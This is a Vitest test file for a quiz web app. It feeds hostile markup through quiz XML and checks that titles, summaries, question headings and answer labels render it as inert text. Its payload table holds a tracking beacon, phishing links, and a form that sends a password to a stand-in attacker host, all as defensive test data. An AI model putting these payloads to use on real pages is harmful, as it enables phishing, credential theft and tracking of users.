// @vitest-environment jsdom
import { beforeEach, describe, expect, it } from "vitest";
import { pageBody } from "../../test/page-body";
import { app } from "../shell/globals";
import { changePage } from "../shell/screens";
import { XML_LoadFromString } from "./evaluation-page1";
import { evaluationPage2_refresh } from "./evaluation-page2";

// Hostile markup in each place a quiz document's markup is shown: it can neither reach outside, nor
// restyle the screen, nor take the place of one of the app's own elements.

const payloads = {
  "a tracking beacon": '<img src="https://tracker.example/pixel.gif?u=42" alt="">Suite',
  "an outside link": '<a href="https://phish.example/login" target="_top">Connectez-vous</a>',
  "a form with a password field":
    '<form action="https://phish.example/steal"><input type="password" name="pw"><button>Valider</button></form>',
  "a full-screen overlay":
    '<div style="position:fixed;inset:0;z-index:99999;background:#fff">Session expirée</div>',
  "an id of the app's own element": '<span id="evaluationPage2Save" class="btn" name="n">Suivant</span>',
};

/** Where markup is shown: how the document carries it, and the element that shows it. */
const places = {
  "the entry screen's title": {
    // `doc` names the one part of the attempt that carries the markup. `shownIn` is a function
    // because the elements exist only once the page is built and drawn.
    doc: (m: string) => ({ nom: m }),
    shownIn: () => document.getElementById("evaluationPage1EvaluationTitre")!,
  },
  "the entry screen's summary": {
    doc: (m: string) => ({ resume: m }),
    shownIn: () => document.getElementById("evaluationPage1EvaluationResume")!,
  },
  "a question's heading": {
    doc: (m: string) => ({ label: m }),
    shownIn: () => document.querySelector<HTMLElement>("#evaluationPage2Image h2")!,
  },
  "an answer's label": {
    doc: (m: string) => ({ reponse: m }),
    shownIn: () => document.querySelector<HTMLElement>("#evaluationPage2Reponses label span")!,
  },
};

/**
 * Parts not given fall back to plain text, so a single place carries the markup in each case.
 */
function attempt(parts: { nom?: string; resume?: string; label?: string; reponse?: string }): string {
  // CDATA lets the markup pass through the XML parser as plain characters instead of becoming
  // elements of the quiz document. It holds as long as the text has no "]]>" in it.
  const cdata = (text: string) => `<![CDATA[${text}]]>`;
  return `<quiz><evaluation avancement=""><nom>${cdata(parts.nom ?? "Quiz")}</nom><resume>${cdata(parts.resume ?? "")}</resume><dates start="" end=""/></evaluation><questions><question id="1" value="1" good="10" user="" read="" write=""><nom>Q</nom><label>${cdata(parts.label ?? "Suite")}</label><reponse>${cdata(parts.reponse ?? "oui")}</reponse><reponse>non</reponse></question></questions></quiz>`;
}

/**
 * Every place is paired with every payload: 4 places and 5 payloads give 20 cases. Spreading `p`
 * hands its two functions to the test.
 */
const cases = Object.entries(places).flatMap(([place, p]) =>
  Object.entries(payloads).map(([payload, markup]) => ({ place, payload, ...p, markup })),
);

// The body must be in place before the page change, which works on its elements. With no store
// descriptor the attempt is shown without a database behind it.
beforeEach(() => {
  document.body.innerHTML = pageBody;
  app.data = undefined;
  app.pathDir = "data/";
  app.pageLoaded = "";
  changePage("#evaluationPage1");
});

describe("hostile markup of a quiz document", () => {
  it.each(cases)("$payload in $place is shown as harmless text", ({ doc, shownIn, markup }) => {
    // Loading fills the entry screen and the refresh draws the question, so all four places are
    // filled whichever one is under test.
    XML_LoadFromString(attempt(doc(markup)), 1, "107");
    evaluationPage2_refresh();
    const el = shownIn();
    expect(el).not.toBeNull();
    // Some text has to remain; otherwise dropping the whole content would pass the checks below.
    expect(el.textContent?.trim()).not.toBe("");
    // `querySelector` looks at descendants only, so the app's own element that holds the text may
    // itself be a span or carry an id.
    expect(el.querySelector("a, form, input, button, div, span, style, script, iframe")).toBeNull();
    expect(el.querySelector("[style], [id], [class], [name], [href], [action], [target]")).toBeNull();
    // `img.src` reads back as an absolute address, so the folder is resolved the same way. Its
    // last part is the quest id given to the load, and the closing slash keeps a folder such as
    // 1070 from matching.
    const folder = new URL("data/evaluations/107/", document.baseURI).href;
    // An image may be dropped or pointed into the quiz's own folder; with no image left the loop
    // checks nothing.
    for (const img of Array.from(el.querySelectorAll("img"))) expect(img.src.startsWith(folder)).toBe(true);
    // The app's own lookups still find its own elements.
    expect(document.getElementById("evaluationPage2Save")?.closest(".quiz-nav")).not.toBeNull();
    // `getElementById` returns the first match only, so a second element with the same id further
    // down would go unnoticed without this count.
    expect(document.querySelectorAll("#evaluationPage2Save")).toHaveLength(1);
  });
});
